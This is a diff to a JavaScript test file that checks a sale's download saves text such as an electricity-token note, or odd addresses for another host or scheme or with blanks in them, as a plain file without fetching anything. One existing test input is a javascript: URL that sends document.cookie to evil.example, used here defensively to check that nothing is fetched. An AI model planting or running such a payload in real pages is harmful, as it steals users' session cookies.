@@ -227,6 +227,9 @@ describe("actions on a sale", () => {
   it.each([
     ["a plain note", "Token: 5723-1190-8842-3307-6651 / 2 x 100.000 / SUGENG RIYADI / R1 1300VA"],
     ["a script address", `javascript:fetch('//evil.example/'+document.cookie)//${"x".repeat(20)}`],
+    ["an address of another host without its scheme", "//other.host/struk/STRUK-PLN-POSTPAID-532110298841-INV0001.pdf"],
+    ["an address of another scheme", "ftp://other.host/struk/STRUK-PLN-POSTPAID-532110298841-INV0001.pdf"],
+    ["an address with a blank in it", "/struk/STRUK PLN POSTPAID 532110298841 INV0001 dan seterusnya.pdf"],
   ])("saves %s as a text file, fetching nothing", async (_case, text) => {
     const { ports, page } = await opened();
     await page.download(sale(text, 1));
